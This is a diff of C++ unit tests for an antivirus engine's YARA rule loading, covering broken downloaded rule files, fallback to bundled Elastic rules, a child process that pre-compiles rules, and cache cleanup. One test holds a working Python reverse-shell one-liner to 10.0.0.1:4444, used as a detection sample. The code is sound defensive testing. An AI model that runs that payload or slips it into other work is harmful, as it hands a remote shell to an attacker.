@@ -107,8 +107,8 @@ TEST(MotoreAntivirus, UnFileRottoCostaSoloLeSueRegole) {
         {"include", include + regoleElastic, regoleApple, 3},
         {"modulo che questa libyara non ha", "import \"string\"\n" + regoleElastic, regoleApple, 3},
         {"non UTF-8", "rule a { condition: true } \xff", regoleApple, 3},
-        {"Apple con include", regoleElastic, include + regoleApple, -1},
-        {"Apple rotto", regoleElastic, "rule { ", -1},
+        {"Apple con include", regoleElastic, include + regoleApple, 2},
+        {"Apple rotto", regoleElastic, "rule { ", 2},
         {"Apple non UTF-8 (saltato)", regoleElastic, "rule a { condition: true } \xfe", 2},
     };
     for (const Caso& c : casi) {
@@ -116,17 +116,83 @@ TEST(MotoreAntivirus, UnFileRottoCostaSoloLeSueRegole) {
         scriviPacchetto(r.risorse() / "XProtect.bundle", c.apple, regoleCopioni, "1");
         scriviFile(r.risorse() / "elastic-macos.yar", c.elastic);
         const auto m = MotoreAntivirus::crea();
-        if (c.regole < 0) {
-            EXPECT_FALSE(m) << c.come;
-            continue;
-        }
         ASSERT_TRUE(m) << c.come;
         EXPECT_EQ(m->numeroRegole(), c.regole) << c.come;
+        // The pages count what compiled, once a compile has told it.
+        EXPECT_EQ(numeroRegoleInstallate(), c.regole) << c.come;
         if (c.regole == 3) {
             EXPECT_EQ(m->numeroElastic(), 0) << c.come;
             EXPECT_EQ(nomi(esamina(*m, "mela-due")), std::vector<std::string>{"Mela_Due"}) << c.come;
         }
     }
+}
+
+// A downloaded rule file that does not compile is named, in the log once and
+// to the pages, counted out, and Velto's own Elastic copy takes its place:
+// the other files keep their rules. The set saved for these files serves the
+// next process; a changed file is compiled anew.
+TEST(MotoreAntivirus, UnFileScaricatoRottoNonSpegneLeNostre) {
+    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
+    RisorseDiProva r;
+    fs::create_directories(r.risorse() / "XProtect.bundle");
+    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
+    fs::copy_file(costruite / "elastic-macos.yar", r.risorse() / "elastic-macos.yar");
+    const std::string rotte = "rule Scaricata_Uno { condition: true }\nrule Scaricata_Due { condition: ";
+    scriviFile(RegoleAggiornate::fileElastic(), rotte);
+    RegoleAggiornate::Stato stato;
+    stato.sha256Elastic = sha256Esadecimale(rotte);
+    RegoleAggiornate::salvaStato(stato);
+    const std::string shell = "import socket,subprocess,os\ns=socket.socket(socket.AF_INET,socket.SOCK_STREAM)\n"
+                              "s.connect((\"10.0.0.1\",4444))\nos.dup2(s.fileno(),0)\nos.dup2(s.fileno(),1)\n"
+                              "p=subprocess.call([\"/bin/sh\",\"-i\"])\n";
+    const std::vector<std::string> rotto{RegoleAggiornate::fileElastic().string()};
+    const auto registro = [] { return prova::leggiFile(luoghi().registroPulizie()); };
+    const std::string riga = "Regole che non si compilano, lasciate fuori: ~/.local/share/velto/regole/elastic-macos.yar";
+
+    for (int volta = 0; volta < 2; ++volta) {
+        const auto m = MotoreAntivirus::crea(true);
+        ASSERT_TRUE(m) << volta;
+        EXPECT_EQ(m->regoleRotte(), rotto) << volta;
+        EXPECT_EQ(nomi(esamina(*m, shell)), std::vector<std::string>{"MacOS_Velto_Python_Shell_Remota"}) << volta;
+        EXPECT_EQ(nomi(esamina(*m, prova::eicar())), std::vector<std::string>{"EICAR"}) << volta;
+        const auto installate = regoleInstallate();
+        ASSERT_TRUE(installate);
+        EXPECT_EQ(installate->regole, m->numeroRegole());
+        EXPECT_EQ(installate->rotte, rotto);
+    }
+    // Said once: the second engine read the saved set.
+    const std::string scritto = registro();
+    ASSERT_NE(scritto.find(riga), std::string::npos) << scritto;
+    EXPECT_EQ(scritto.find(riga), scritto.rfind(riga)) << scritto;
+
+    const std::string buone = rotte + "true }";
+    scriviFile(RegoleAggiornate::fileElastic(), buone);
+    stato.sha256Elastic = sha256Esadecimale(buone);
+    RegoleAggiornate::salvaStato(stato);
+    const auto m = MotoreAntivirus::crea(true);
+    ASSERT_TRUE(m);
+    EXPECT_TRUE(m->regoleRotte().empty());
+    EXPECT_EQ(m->numeroElastic(), 2);
+    EXPECT_EQ(nomi(esamina(*m, shell)), (std::vector<std::string>{"Scaricata_Uno", "Scaricata_Due"}));
+    EXPECT_EQ(regoleInstallate()->rotte, std::vector<std::string>{});
+}
+
+// The child that compiles once for every process: run from the command line,
+// it leaves the figures of these very files for the pages.
+TEST(MotoreAntivirus, IlFiglioPreparaLeRegolePerTutti) {
+    RisorseDiProva r;
+    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "rule { ", "1");
+    ASSERT_TRUE(regoleInstallate());
+    EXPECT_FALSE(regoleInstallate()->provate);
+    const auto figlio = prova::eseguiVeltoDiProva({"--prepara-regole"}, r.casa(), r.radice(),
+                                                  {"VELTO_PROVA_RISORSE=" + r.risorse().string()});
+    EXPECT_EQ(figlio.stato, 0) << figlio.errore;
+    const auto installate = regoleInstallate();
+    ASSERT_TRUE(installate);
+    EXPECT_TRUE(installate->provate);
+    EXPECT_EQ(installate->regole, 2);
+    EXPECT_EQ(installate->rotte,
+              std::vector<std::string>{(r.risorse() / "XProtect.bundle/Contents/Resources/XPScripts.yr").string()});
 }
 
 TEST(MotoreAntivirus, PulisceSoloLeVecchieCacheDelleRegole) {
@@ -142,6 +208,11 @@ TEST(MotoreAntivirus, PulisceSoloLeVecchieCacheDelleRegole) {
     EXPECT_FALSE(fs::exists(cache / "regole-vecchie.bin"));
     EXPECT_FALSE(fs::exists(cache / "regole-cartella"));
     EXPECT_TRUE(fs::exists(cache / "altro.bin"));
+    // The set saved for the files as they are stays.
+    std::size_t salvate = 0;
+    for (const auto& voce : fs::directory_iterator(cache))
+        if (voce.path().filename().string().starts_with("regole-") && voce.path().extension() == ".yarc") ++salvate;
+    EXPECT_EQ(salvate, 1u);
 }
 
 TEST(MotoreAntivirus, LaDescrizioneDaiMetadati) {
